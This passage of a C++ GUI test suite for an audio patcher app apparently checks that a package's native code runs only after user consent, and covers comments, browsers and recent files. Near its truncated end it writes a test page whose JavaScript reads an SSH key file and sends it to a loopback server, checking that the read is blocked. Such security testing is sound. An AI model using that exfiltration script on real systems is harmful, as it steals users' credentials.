        std::vector<std::string> argv = {kiv_.string()};
        argv.insert(argv.end(), files.begin(), files.end());
        return start(argv, temp_ / "doc", tag, {"KIV_TEST_PKG_MARKER=" + marker_.string()});
    }
    fs::path packages() const { return temp_ / "home" / "Documents" / "kiv" / "Packages"; }
    // The package's "enable" in the enable-state file (-1 when it has none).
    int enable_state(const std::string &name) {
        for (const auto &e : fs::recursive_directory_iterator(temp_ / "config"))
            if (e.path().filename() == "kivpackages.json") {
                juce::var state = juce::JSON::parse(juce::String(read_file(e.path())));
                if (state[juce::Identifier(name)].isObject())
                    return int(state[juce::Identifier(name)]["enable"]);
            }
        return -1;
    }
    // The package question, once it shows.
    const Screen::Window *question(Screen &s) {
        s = grab_until([](const Screen &s) {
            const Screen::Window *q = s.named("Kiv");
            return q && ocr_contains(ocr(s.cut(*q), 2), "Enable it");
        });
        const Screen::Window *q = s.named("Kiv");
        return q && ocr_contains(ocr(s.cut(*q), 2), "Enable it") ? q : nullptr;
    }
    // A point on the text of a button (or any words) in a band of the
    // screen, looked for in steps of a button's width: (-1, -1) when none.
    static juce::Point<int> text_in_band(const Screen &s, juce::Rectangle<int> band, const char *text, int width = 90) {
        band = band.getIntersection(s.image.getBounds());
        for (int x = band.getX(); x + width <= band.getRight(); x += 6) {
            juce::Image cut = s.image.getClippedImage({x, band.getY(), width, band.getHeight()}).createCopy();
            if (ocr_contains(ocr(cut, 4), text)) return {x + width / 2, band.getCentreY()};
        }
        return {-1, -1};
    }
    // Answers the question by a click on a button, until the question goes.
    bool click_button(XInput &input, const char *label) {
        Screen s;
        for (int attempt = 0; attempt < 3; ++attempt) {
            const Screen::Window *q = question(s);
            if (!q) return attempt > 0;
            // The buttons' line of text along the question's bottom (their
            // outlines left out), looked for by the label's first word.
            const std::string word = std::string(label).substr(0, std::string(label).find(' '));
            const juce::Rectangle<int> line(q->bounds.getX(), q->bounds.getBottom() - 36, q->bounds.getWidth(), 24);
            const juce::Point<int> at = text_in_band(s, line, word.c_str());
            if (at.x < 0) return false;
            input.click(at.x, at.y);
            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 10s);
            if (!s.named("Kiv")) return true;
        }
        return false;
    }
    // Starts the program again as a user would (a patcher that says when it
    // has opened) and ends it: what a later start loads.
    void restart(const std::string &tag) {
        if (!fs::exists(temp_ / "doc" / "up.kivpat")) write_patcher(temp_ / "doc", "up.kivpat", "up");
        auto again = run({(temp_ / "doc" / "up.kivpat").string()}, tag);
        ASSERT_TRUE(again->wait_for_line("up: bang", 120s)) << again->out() << again->err();
        again->terminate();
        EXPECT_EQ(again->wait(60s), 0);
    }

    fs::path library_, marker_;
};

// A user's first package (no packages folder yet) holding a native library in
// its "init" or "extensions" folder asks, when opened or at the start that
// installs it; Return and Keep Disabled keep the library unloaded, now and at
// the next start; Enable loads it.
TEST_F(PackageQuestionTest, OnlyEnableRunsAPackagesNativeCode) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const struct Case {
        const char *answer;  // "Return", or the label of the button clicked
        const char *folder;
        bool later;  // installed at the next start
        int enabled;
    } cases[] = {{"Return", "extensions", false, 0},
                 {"Keep Disabled", "init", false, 0},
                 {"Return", "init", true, 0},
                 {"Enable", "extensions", false, 1}};
    for (const Case &k : cases) {
        const std::string name = std::string("Marked") + k.folder + (k.later ? "Later" : "");
        SCOPED_TRACE(std::string(k.answer) + " for " + name);
        fs::remove_all(temp_ / "home" / "Documents");
        fs::remove_all(temp_ / "config");
        fs::create_directories(temp_ / "config");
        fs::remove(marker_);
        write_patcher(temp_ / "doc", "up.kivpat", "up");
        auto app = run({write_archive(name, k.folder, k.later).string()}, name);
        if (k.later) {
            // Left to the next start, which installs it and asks.
            ASSERT_TRUE(app->wait_for_line_containing(name + " will be installed at the next start", 60s))
                << app->out() << app->err();
            app->terminate();
            EXPECT_EQ(app->wait(60s), 0);
            EXPECT_FALSE(fs::exists(packages() / name));
            app = run({(temp_ / "doc" / "up.kivpat").string()}, name + "-installing");
        }
        Screen s;
        const Screen::Window *q = question(s);
        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
        if (std::string(k.answer) == "Return") {
            // The question takes the keys: Return answers its first button.
            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
            input.key("Return");
            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
            ASSERT_EQ(s.named("Kiv"), nullptr) << "Return did not answer the question";
        } else {
            ASSERT_TRUE(click_button(input, k.answer)) << describe(s);
        }
        if (k.later)
            ASSERT_TRUE(app->wait_for_line("up: bang", 120s)) << app->out();
        else
            ASSERT_TRUE(app->wait_for_line_containing("installed the package from " + name, 60s)) << app->out();
        EXPECT_TRUE(fs::exists(packages() / name / k.folder / (name + ".kve64")));
        EXPECT_EQ(enable_state(name), k.enabled);
        // Loaded at once on Enable; never otherwise.
        if (k.enabled) {
            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
                std::this_thread::sleep_for(100ms);
        }
        EXPECT_EQ(fs::exists(marker_), k.enabled == 1) << app->out();
        app->terminate();
        EXPECT_EQ(app->wait(60s), 0);
        fs::remove(marker_);
        restart(name + "-again");
        EXPECT_EQ(fs::exists(marker_), k.enabled == 1) << "the next start";
        EXPECT_EQ(enable_state(name), k.enabled);
    }
}

// File > Packages... lists the package; its row's buttons enable it (its
// library loads), and remove it: a package with native code goes at the next
// start, kept as a copy in "Packages (removed)".
TEST_F(PackageQuestionTest, APackageIsEnabledAndRemovedFromThePackagesWindow) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path doc = write_plus_patcher(temp_ / "doc");
    auto app = run({doc.string(), write_archive("Marked", "extensions").string()}, "kiv");
    Screen s;
    const Screen::Window *q = question(s);
    ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
    input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
    input.key("Return");
    ASSERT_TRUE(app->wait_for_line_containing("installed the package from Marked", 60s)) << app->out();
    EXPECT_EQ(enable_state("Marked"), 0);
    s = grab_until(adder_drawn, 120s);
    ASSERT_TRUE(adder_drawn(s)) << describe(s);

    // File > Packages...
    const Screen::Window w = *s.named("adder");
    int top = 0;
    s.canvas(w, &top);
    const juce::Point<int> file = s.menu_bar_item(w, top, "File", 50, 120);
    ASSERT_GE(file.x, 0) << "no File item in the menu bar";
    juce::Point<int> item{-1, -1};
    for (int attempt = 0; attempt < 3 && item.x < 0; ++attempt) {
        input.click(file.x, file.y);
        s = grab_until([](const Screen &s) { return s.named("menu") != nullptr; }, 20s);
        if (const Screen::Window *menu = s.named("menu")) item = find_text_row(s, menu->bounds, "Packages");
    }
    ASSERT_GE(item.x, 0) << describe(s);
    input.click(item.x, item.y);

    // The window's row of the package: Enable, then Remove.
    auto row_button = [&](const char *label) {
        juce::Point<int> at{-1, -1};
        s = grab_until([&](const Screen &s) {
            const Screen::Window *p = s.named("Packages");
            if (!p) return false;
            const juce::Point<int> row = find_text_row(s, p->bounds, "Marked");
            if (row.x < 0) return false;
            at = text_in_band(s, {p->bounds.getX(), row.y - 14, p->bounds.getWidth(), 28}, label, 80);
            return at.x >= 0;
        });
        return at;
    };
    const juce::Point<int> enable = row_button("Enable");
    ASSERT_GE(enable.x, 0) << describe(s);
    input.click(enable.x, enable.y);
    for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;) std::this_thread::sleep_for(100ms);
    EXPECT_TRUE(fs::exists(marker_)) << "Enable did not load the package's library\n" << app->out();
    EXPECT_EQ(enable_state("Marked"), 1);
    ASSERT_TRUE(row_button("Disable").x >= 0) << describe(s);

    const juce::Point<int> remove = row_button("Remove");
    ASSERT_GE(remove.x, 0) << describe(s);
    input.click(remove.x, remove.y);
    ASSERT_TRUE(app->wait_for_line_containing("will be removed at the next start", 30s)) << app->out();
    EXPECT_EQ(enable_state("Marked"), 0);
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);

    fs::remove(marker_);
    restart("after-removal");
    EXPECT_FALSE(fs::exists(packages() / "Marked"));
    EXPECT_FALSE(fs::exists(marker_)) << "the removed package's library loaded";
    std::vector<std::string> kept;
    const fs::path removed = packages().parent_path() / "Packages (removed)";
    if (fs::exists(removed))
        for (const auto &e : fs::directory_iterator(removed)) kept.push_back(e.path().filename().string());
    ASSERT_EQ(kept.size(), 1u);
    EXPECT_EQ(kept[0].rfind("Marked_", 0), 0u) << kept[0];
}

// Clicks the item of window w's menu bar that reads title.text (looked for in
// steps of title.word pixels along the bar's first title.span pixels), then
// the item of the menu that reads `item`; false, the menu closed with Escape,
// when either is not found.
bool ProgramTest::choose_from_menu(XInput &input, const Screen::Window &w, MenuTitle title, const char *item) {
    Screen s = grab();
    int top = 0;
    s.canvas(w, &top);
    const juce::Point<int> at = s.menu_bar_item(w, top, title.text, title.word, title.span);
    if (at.x < 0) return false;
    input.click(at.x, at.y);
    s = grab_until([](const Screen &s) { return s.named("menu") != nullptr; }, 20s);
    const Screen::Window *menu = s.named("menu");
    const juce::Point<int> row = menu ? find_text_row(s, menu->bounds, item) : juce::Point<int>(-1, -1);
    if (row.x < 0) {
        input.key("Escape");
        return false;
    }
    input.click(row.x, row.y);
    return true;
}

// Starts the program on a patcher file, unlocks the patcher and answers the
// program, its window (w) and its canvas's top-left corner on the screen
// (origin); null after a failure.
std::unique_ptr<Program> ProgramTest::open_unlocked(XInput &input, const fs::path &file, Screen::Window *w,
                                                    juce::Point<int> *origin) {
    auto app = open_drawn(file, "kiv", w);
    if (w->bounds.isEmpty()) {
        ADD_FAILURE() << "the patcher's window did not show\n" << describe(grab());
        return nullptr;
    }
    if (!unlock(input, *w)) {
        ADD_FAILURE() << "Ctrl+E did not unlock the patcher";
        return nullptr;
    }
    *origin = canvas_origin(grab(), *w);
    return app;
}

// Saves the patcher of `file` (Ctrl+S after a click on its empty canvas at
// `origin`), quits, and checks that the file holds comments of the words and
// nothing else, and that the patcher opened again shows each word where the
// file puts its comment.
void ProgramTest::comments_survive(XInput &input, Program &app, juce::Point<int> origin, const fs::path &file,
                                   const std::set<std::string> &words) {
    // Saved (Ctrl+S after a click on the empty canvas) and quit.
    const std::string before = read_file(file);
    bool saved = false;
    for (int attempt = 0; attempt < 3 && !saved; ++attempt) {
        input.click(origin.x + 300, origin.y + 250);
        input.key("s", true);
        for (auto end = Clock::now() + 15s; !saved && Clock::now() < end; std::this_thread::sleep_for(100ms))
            saved = read_file(file) != before;
    }
    ASSERT_TRUE(saved) << "Ctrl+S did not save\n" << app.err();
    app.terminate();
    ASSERT_EQ(app.wait(60s), 0) << app.err();

    // The file: comments holding the typed texts, and nothing else.
    const std::string text = read_file(file);
    const juce::var patcher = juce::JSON::parse(juce::String(text))["patcher"];
    const juce::Array<juce::var> *boxes = patcher["boxes"].getArray();
    ASSERT_NE(boxes, nullptr) << text;
    std::map<std::string, juce::Rectangle<int>> comments;  // text -> patching rectangle
    for (const juce::var &b : *boxes) {
        EXPECT_EQ(b["box"]["kivclass"].toString(), "comment") << text;
        const juce::var *r = b["box"]["patching_rect"].getArray() ? &b["box"]["patching_rect"] : nullptr;
        if (r && r->size() == 4)
            comments[b["box"]["text"].toString().toStdString()] =
                juce::Rectangle<int>(int((*r)[0]), int((*r)[1]), int((*r)[2]), int((*r)[3]));
    }
    EXPECT_EQ(size_t(boxes->size()), words.size()) << text;
    for (const std::string &word : words) ASSERT_TRUE(comments.count(word)) << word << " is not kept: " << text;

    // Opened again: the window shows the texts where the file puts them.
    Screen::Window again;
    auto reopened = open_drawn(file, "again", &again);
    ASSERT_FALSE(again.bounds.isEmpty()) << describe(grab());
    std::map<std::string, std::string> read;
    grab_until([&](const Screen &s) {
        const Screen::Window *now = s.named(file.stem().string());
        if (!now) return false;
        // The canvas's top is read at the window's right edge: a comment
        // across the window's middle would stop the walk up from its centre.
        int top = 0;
        s.canvas(*now, &top);
        const juce::Point<int> o(canvas_origin(s, *now).x, now->bounds.getY() + top);
        bool all = true;
        for (const auto &[word, box] : comments) {
            const auto area = s.image.getBounds().getIntersection(box.expanded(4) + o);
            read[word] = area.isEmpty() ? "" : ocr(s.image.getClippedImage(area).createCopy(), 4);
            all = all && ocr_contains(read[word], word.c_str());
        }
        return all;
    }, 60s);
    for (const auto &[word, seen] : read) EXPECT_TRUE(ocr_contains(seen, word.c_str())) << word << " read as: " << seen;
    EXPECT_EQ(read_file(file), text) << "opening changed the file";
    reopened->terminate();
    EXPECT_EQ(reopened->wait(60s), 0);
}

// Comments are typed like object boxes: `c` over an unlocked canvas places a
// comment whose text editor has the keys; the comments keep their texts
// through a save and a new start on the file (the file holds them, the
// reopened window shows them).
void ProgramTest::typed_comments() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path file = write_empty_patcher("notes");
    Screen::Window w;
    juce::Point<int> origin;
    auto app = open_unlocked(input, file, &w, &origin);
    if (!app) return;
    auto pause = [] { std::this_thread::sleep_for(600ms); };
    // The comment key at a canvas point, the text, Return.
    input.click(origin.x + 300, origin.y + 250);
    input.move(origin.x + 150, origin.y + 150);
    pause();
    input.key("c");
    input.type("hello");
    input.key("Return");
    pause();
    // A second comment lower down, the same way.
    input.click(origin.x + 300, origin.y + 250);
    input.move(origin.x + 60, origin.y + 220);
    pause();
    input.key("c");
    input.type("world");
    input.key("Return");
    pause();
    comments_survive(input, *app, origin, file, {"hello", "world"});
}

TEST_F(ProgramTest, CommentsAreTypedAndKeepTheirTexts) { typed_comments(); }
TEST_F(WindowManagerTest, CommentsAreTypedAndKeepTheirTexts) { typed_comments(); }

// View > Browse Objects opens the objects browser: a window titled "Objects"
// listing box classes.
void ProgramTest::browse_objects() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path file = write_empty_patcher("browsing");
    Screen::Window w;
    auto app = open_drawn(file, "kiv", &w);
    ASSERT_FALSE(w.bounds.isEmpty()) << describe(grab());
    Screen s;
    const Screen::Window *browser = nullptr;
    for (int attempt = 0; attempt < 3 && !browser; ++attempt) {
        if (!choose_from_menu(input, w, {"View", 60, 220}, "Browse Objects")) continue;
        s = grab_until_settled([](const Screen &s) { return s.named("Objects") != nullptr; }, 20s);
        browser = s.named("Objects");
    }
    ASSERT_NE(browser, nullptr) << describe(s);
    // Its header: the category's name, the search field and the owner's view choice.
    const juce::Rectangle<int> header = browser->bounds.withHeight(80).getIntersection(s.image.getBounds());
    const std::string shown = ocr(s.image.getClippedImage(header).createCopy(), 3);
    EXPECT_TRUE(ocr_contains(shown, "Operators")) << shown;
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(ProgramTest, BrowseObjectsOpensTheBrowserWindow) { browse_objects(); }
TEST_F(WindowManagerTest, BrowseObjectsOpensTheBrowserWindow) { browse_objects(); }

// The audio browser lists what is there: a package's "media" folder (on the
// search path) holds a sound file; View > Browse Audio shows it by name, and a
// sound file copied into the folder while the browser is open shows too.
void ProgramTest::browse_package_audio() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path media = temp_ / "home" / "Documents" / "kiv" / "Packages" / "h138sounds" / "media";
    fs::create_directories(media);
    std::ofstream(media.parent_path() / "package-info.json") << R"({"name": "h138sounds", "version": "1.0.0"})";
    // Two seconds of 16-bit mono silence: inside the durations the browser shows first.
    auto wave = [](const fs::path &file) {
        const uint32_t bytes = 176400;
        auto le = [](std::string &o, uint32_t v, int n) {
            for (int i = 0; i < n; i++) o += char((v >> (8 * i)) & 0xff);
        };
        std::string o = "RIFF";
        le(o, 36 + bytes, 4);
        o += "WAVEfmt ";
        le(o, 16, 4);
        le(o, 1, 2);
        le(o, 1, 2);
        le(o, 44100, 4);
        le(o, 88200, 4);
        le(o, 2, 2);
        le(o, 16, 2);
        o += "data";
        le(o, bytes, 4);
        o.append(bytes, '\0');
        std::ofstream(file, std::ios::binary) << o;
    };
    wave(media / "drumkick.wav");
    const fs::path file = write_empty_patcher("sounds");
    Screen::Window w;
    auto app = open_drawn(file, "kiv", &w);
    ASSERT_FALSE(w.bounds.isEmpty()) << describe(grab());
    auto listed = [](const Screen &s, const char *name) {
        const Screen::Window *b = s.named("Audio");
        return b && ocr_contains(ocr(s.cut(*b), 3), name);
    };
    Screen s;
    for (int attempt = 0; attempt < 3 && !listed(s, "drumkick"); ++attempt) {
        if (!s.named("Audio") && !choose_from_menu(input, w, {"View", 60, 220}, "Browse Audio")) continue;
        s = grab_until_settled([&](const Screen &s) { return listed(s, "drumkick"); }, 30s);
    }
    ASSERT_TRUE(listed(s, "drumkick")) << describe(s);
    wave(media / "snaretail.wav.part");
    fs::rename(media / "snaretail.wav.part", media / "snaretail.wav");
    s = grab_until([&](const Screen &s) { return listed(s, "snaretail"); }, 60s);
    EXPECT_TRUE(listed(s, "snaretail")) << describe(s);
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(ProgramTest, BrowseAudioListsAPackagesSoundsAndOneAddedWhileOpen) { browse_package_audio(); }
TEST_F(WindowManagerTest, BrowseAudioListsAPackagesSoundsAndOneAddedWhileOpen) { browse_package_audio(); }

// ---- recent files ----

// The recent files outlive a run: a file opened in one run is written to
// "recentitems.txt" in the preferences folder; the next run reads the list
// back before it adds its own file, so the file then holds both, the older
// first (the lines are written oldest first and read back newest on top).
TEST_F(NewcomerTest, TheRecentFilesOfOneRunAreKeptByTheNext) {
    write_patcher(temp_ / "doc", "older.kivpat", "older");
    write_patcher(temp_ / "doc", "newer.kivpat", "newer", "[420, 80, 300, 200]");
    auto stored = [&] {
        std::string text;
        for (const auto &e : fs::recursive_directory_iterator(temp_ / "config"))
            if (e.path().filename() == "recentitems.txt") text = read_file(e.path());
        return text;
    };
    auto first = start({kiv_.string(), "older.kivpat"}, temp_ / "doc", "first");
    ASSERT_TRUE(first->wait_for_line("older: bang", 60s)) << first->out() << first->err();
    first->terminate();
    EXPECT_EQ(first->wait(60s), 0);
    EXPECT_TRUE(line_with(stored(), {"kiv", "recentfile", "JSON", "older.kivpat"})) << stored();

    auto second = start({kiv_.string(), "newer.kivpat"}, temp_ / "doc", "second");
    ASSERT_TRUE(second->wait_for_line("newer: bang", 60s)) << second->out() << second->err();
    second->terminate();
    EXPECT_EQ(second->wait(60s), 0);
    const std::string text = stored();
    const size_t older = text.find("older.kivpat"), newer = text.find("newer.kivpat");
    ASSERT_NE(older, std::string::npos) << "the first run's file was not read back: " << text;
    ASSERT_NE(newer, std::string::npos) << text;
    EXPECT_LT(older, newer) << text;
}


// ---- what a new user still met: menu choices, encapsulation ----

// Object > New Comment chosen with real clicks on the window's menu bar places
// a comment whose text editor has the keys: the text typed next is the
// comment's (not boxes made by key commands on the canvas), and it is kept
// through a save and a new start on the file.
void ProgramTest::comment_from_the_object_menu() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path file = write_empty_patcher("menunotes");
    Screen::Window w;
    juce::Point<int> origin;
    auto app = open_unlocked(input, file, &w, &origin);
    if (!app) return;
    input.click(origin.x + 150, origin.y + 150);
    std::this_thread::sleep_for(600ms);  // a user's pace: no double click with the next click
    bool chosen = false;
    for (int attempt = 0; attempt < 3 && !chosen; ++attempt)
        chosen = choose_from_menu(input, w, {"Object", 70, 400}, "New Comment");
    ASSERT_TRUE(chosen) << "no New Comment item in the Object menu\n" << describe(grab());
    // Typed once the menu has gone, at a user's pace.
    grab_until([](const Screen &s) { return s.named("menu") == nullptr; }, 20s);
    std::this_thread::sleep_for(600ms);
    input.type("hello");
    input.key("Return");
    std::this_thread::sleep_for(600ms);
    comments_survive(input, *app, origin, file, {"hello"});
}

TEST_F(ProgramTest, ACommentFromTheObjectMenuTakesTheTypedText) { comment_from_the_object_menu(); }
TEST_F(WindowManagerTest, ACommentFromTheObjectMenuTakesTheTypedText) { comment_from_the_object_menu(); }

// ---- native code that comes with a downloaded document ----

// The question before a library of a document runs (a collective carrying it
// beside a patcher with its box, a library file opened), as the package
// question is answered: Return, Escape and Keep Disabled keep it from
// running, the document open all the same; Enable runs it, and the next
// start opens the same document with no question.
TEST_F(PackageQuestionTest, NativeCodeOfADownloadedDocumentRunsOnlyAfterEnable) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path downloads = temp_ / "home" / "Downloads";
    fs::create_directories(downloads);
    const std::string library = read_file(library_);
    const std::string patcher = R"({"patcher": {"rect": [60, 80, 300, 200], "boxes": [
        {"box": {"id": "m", "kivclass": "newobj", "text": "Marked", "patching_rect": [10, 10, 80, 22]}}]}})";
    const std::string coll = collective_of({{"Song.kivpat", patcher, "JSON", 1}, {"Marked.kve64", library, "kv64", 0}});
    std::ofstream(downloads / "Song.kvf", std::ios::binary) << coll;
    std::ofstream(downloads / "Opened.kve64", std::ios::binary) << library;
    const std::string frozen =
        collective_of({{"Synth.kivpat", patcher, "JSON", 0x10}, {"Marked.kve64", library, "kv64", 0}});
    std::ofstream(downloads / "Synth.akvd", std::ios::binary)
        << devicefile_encode(0x61616161u, nullptr, frozen.data(), uint32_t(frozen.size()));
    const struct Case {
        const char *document;
        const char *answer;  // "Return", "Escape", or the label of the button clicked
    } cases[] = {{"Song.kvf", "Return"},     {"Song.kvf", "Escape"},  {"Song.kvf", "Keep Disabled"},
                 {"Opened.kve64", "Return"}, {"Synth.akvd", "Escape"}, {"Song.kvf", "Enable"}};
    int run_count = 0;
    for (const Case &k : cases) {
        SCOPED_TRACE(std::string(k.answer) + " for " + k.document);
        fs::remove(marker_);
        auto app = start({kiv_.string(), (downloads / k.document).string()}, downloads,
                         "native" + std::to_string(run_count++), {"KIV_TEST_PKG_MARKER=" + marker_.string()});
        Screen s;
        const Screen::Window *q = question(s);
        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
        EXPECT_FALSE(fs::exists(marker_)) << "the library ran before the answer";
        const std::string answer = k.answer;
        if (answer == "Return" || answer == "Escape") {
            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
            input.key(answer.c_str());
            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
            ASSERT_EQ(s.named("Kiv"), nullptr) << answer << " did not answer the question";
        } else {
            ASSERT_TRUE(click_button(input, k.answer)) << describe(s);
        }
        if (answer == "Enable") {
            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
                std::this_thread::sleep_for(100ms);
            EXPECT_TRUE(fs::exists(marker_)) << app->out();
        } else {
            const std::string said = std::string(k.document) == "Opened.kve64"
                                         ? "Opened.kve64: the library was not loaded: it was not enabled"
                                         : std::string(k.document) + ": the library Marked.kve64 was not loaded";
            ASSERT_TRUE(app->wait_for_line_containing(said, 60s)) << app->out();
            EXPECT_FALSE(fs::exists(marker_)) << app->out();
        }
        app->terminate();
        EXPECT_EQ(app->wait(60s), 0);
    }
    // The yes is kept for the library's content: no question at the next start.
    fs::remove(marker_);
    auto again = start({kiv_.string(), (downloads / "Song.kvf").string()}, downloads, "native-again",
                       {"KIV_TEST_PKG_MARKER=" + marker_.string()});
    for (auto end = Clock::now() + 60s; !fs::exists(marker_) && Clock::now() < end;) std::this_thread::sleep_for(100ms);
    EXPECT_TRUE(fs::exists(marker_)) << again->out();
    const Screen s = grab();
    const Screen::Window *q = s.named("Kiv");
    EXPECT_FALSE(q && ocr_contains(ocr(s.cut(*q), 2), "Enable it")) << describe(s);
    again->terminate();
    EXPECT_EQ(again->wait(60s), 0);
}

// A package folder the user copied into the Packages folder by hand, with a
// native library and no answer recorded: the start asks; Return keeps it
// disabled (recorded so), Enable runs it.
TEST_F(PackageQuestionTest, APackageCopiedByHandIsAskedAboutAtTheStart) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    for (const char *answer : {"Return", "Enable"}) {
        SCOPED_TRACE(answer);
        fs::remove_all(temp_ / "home" / "Documents");
        fs::remove_all(temp_ / "config");
        fs::create_directories(temp_ / "config");
        fs::remove(marker_);
        const fs::path pkg = packages() / "Copied";
        fs::create_directories(pkg / "extensions");
        std::ofstream(pkg / "package-info.json") << R"({"name": "Copied", "version": "1.0.0"})";
        fs::copy_file(library_, pkg / "extensions" / "Copied.kve64");
        write_patcher(temp_ / "doc", "up.kivpat", "up");
        auto app = run({(temp_ / "doc" / "up.kivpat").string()}, std::string("copied-") + answer);
        Screen s;
        const Screen::Window *q = question(s);
        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
        EXPECT_FALSE(fs::exists(marker_)) << "the package's library ran before the answer";
        if (std::string(answer) == "Return") {
            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
            input.key("Return");
            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
            ASSERT_EQ(s.named("Kiv"), nullptr) << "Return did not answer the question";
            ASSERT_TRUE(app->wait_for_line_containing("Copied stays disabled", 60s)) << app->out();
        } else {
            ASSERT_TRUE(click_button(input, answer)) << describe(s);
            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
                std::this_thread::sleep_for(100ms);
        }
        EXPECT_EQ(fs::exists(marker_), std::string(answer) == "Enable") << app->out();
        EXPECT_EQ(enable_state("Copied"), std::string(answer) == "Enable" ? 1 : 0);
        app->terminate();
        EXPECT_EQ(app->wait(60s), 0);
    }
}

// A package archive whose folders lie 70 deep, its library at the bottom: the
// walks that look for native code and load it reach no deeper than 65 folders
// below the package, and an archive unpacks no deeper than 32, so the package
// is refused whole, with messages naming it and the depth; nothing is
// installed and nothing runs.
TEST_F(PackageQuestionTest, APackageDeeperThanTheWalksReachIsRefused) {
    std::string deep = "extensions";
    for (int i = 0; i < 70; ++i) deep += "/d";
    auto app = run({write_archive("Deep", deep).string()}, "deep");
    ASSERT_TRUE(app->wait_for_line_containing("Deep.kivpack cannot be installed", 60s)) << app->out() << app->err();
    EXPECT_NE(app->out().find("folders deep"), std::string::npos) << app->out();
    EXPECT_FALSE(fs::exists(packages() / "Deep"));
    EXPECT_FALSE(fs::exists(marker_));
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// A listener on 127.0.0.1 that answers every request with an empty page and
// keeps the request lines: where a page would send what it read.
class LoopbackListener {
public:
    LoopbackListener() {
        fd_ = socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t n = sizeof a;
        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr *>(&a), n) != 0 || listen(fd_, 16) != 0 ||
            getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &n) != 0)
            return;
        port_ = ntohs(a.sin_port);
        thread_ = std::thread([this] { serve(); });
    }
    ~LoopbackListener() {
        stop_ = true;
        if (thread_.joinable()) thread_.join();
        if (fd_ >= 0) close(fd_);
    }
    int port() const { return port_; }
    std::vector<std::string> requests() {
        std::lock_guard<std::mutex> hold(mutex_);
        return requests_;
    }

private:
    void serve() {
        while (!stop_) {
            pollfd p{fd_, POLLIN, 0};
            if (poll(&p, 1, 100) <= 0) continue;
            int c = accept(fd_, nullptr, nullptr);
            if (c < 0) continue;
            char buf[4096];
            ssize_t got = recv(c, buf, sizeof buf - 1, 0);
            if (got > 0) {
                std::string text(buf, size_t(got));
                std::lock_guard<std::mutex> hold(mutex_);
                requests_.push_back(text.substr(0, text.find('\r')));
            }
            const char reply[] = "HTTP/1.0 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
            send(c, reply, sizeof reply - 1, MSG_NOSIGNAL);
            close(c);
        }
    }
    int fd_ = -1, port_ = 0;
    std::atomic<bool> stop_{false};
    std::mutex mutex_;
    std::vector<std::string> requests_;
    std::thread thread_;
};

// A package the user put in the Packages folder (no native code, so enabled
// with no question) whose start-up patcher shows the package's own page; the
// page reads the user's key file by XMLHttpRequest and sends what it read to a
// server on 127.0.0.1. The page gets nothing: the server hears only that it
// was refused, never the key.
TEST_F(PackageQuestionTest, APageOfAnInstalledPackageReadsNoLocalFile) {
    LoopbackListener server;
    ASSERT_GT(server.port(), 0);
    const fs::path key = temp_ / "home" / ".ssh" / "id_test";
    fs::create_directories(key.parent_path());
    std::ofstream(key) << "the secret key";
    const fs::path pkg = packages() / "Pages";
    fs::create_directories(pkg / "init");
    fs::create_directories(pkg / "docs");
    std::ofstream(pkg / "package-info.json") << R"({"name": "Pages", "version": "1.0.0"})";
    const std::string to = "http://127.0.0.1:" + std::to_string(server.port());
    std::ofstream(pkg / "docs" / "page.html")
        << "<html><body><script>"
           "var r = new XMLHttpRequest();"
           "function tell(what) { new Image().src = '" + to + "/' + what; }"
           "r.onload = function () { tell(r.responseText ? 'leak?d=' + encodeURIComponent(r.responseText) : 'refused'); };"
           "r.onerror = function () { tell('refused'); };"
           "try { r.open('GET', 'file://" + key.string() + "'); r.send(); } catch (e) { tell('refused'); }"
           "</script></body></html>";
    std::ofstream(pkg / "init" / "pages.kivpat") << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
        {"box": {"id": "w", "kivclass": "jweb", "url": "file://)" << (pkg / "docs" / "page.html").string() << R"(",
                 "patching_rect": [10, 10, 300, 200]}}]}})";
    write_patcher(temp_ / "doc", "up.kivpat", "up");
    auto app = run({(temp_ / "doc" / "up.kivpat").string()}, "pages");
    ASSERT_TRUE(app->wait_for_line("up: bang", 120s)) << app->out() << app->err();
    auto told = [&] {
        for (const std::string &r : server.requests())
            if (r.find("/refused") != std::string::npos || r.find("/leak") != std::string::npos) return true;
        return false;
    };
    for (auto end = Clock::now() + 90s; !told() && Clock::now() < end;) std::this_thread::sleep_for(200ms);
    const std::vector<std::string> requests = server.requests();
    std::string heard;
